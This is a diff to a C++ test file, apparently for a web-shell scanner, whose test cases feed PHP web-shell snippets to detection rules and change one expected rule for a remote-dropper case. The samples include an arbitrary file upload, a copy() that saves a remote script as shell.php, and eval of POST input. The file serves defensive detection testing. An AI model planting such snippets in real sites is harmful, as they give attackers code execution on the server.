@@ -173,8 +173,8 @@ TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
       // an upload saved under the name the request gives
       {"<?php if (isset($_FILES['f'])) move_uploaded_file($_FILES['f']['tmp_name'], './' . $_FILES['f']['name']);",
        "php_decoded_upload_request", RTYPE_SUSP},
-      // a remote script saved as PHP
-      {"<?php copy('http://example.com/s.txt', 'shell.php');", "php_decoded_remote_copy", RTYPE_SUSP},
+      // a remote script saved as PHP: the data-flow analysis proves the dropper
+      {"<?php copy('http://example.com/s.txt', 'shell.php');", "flow_php_remote_dropper", RTYPE_BLACK, ""},
       // eval after text printed without a line break
       {"<?php echo 'x'; eval($_POST['c']);", "php_decoded_eval_request", RTYPE_BLACK},
       // code fetched from elsewhere and run
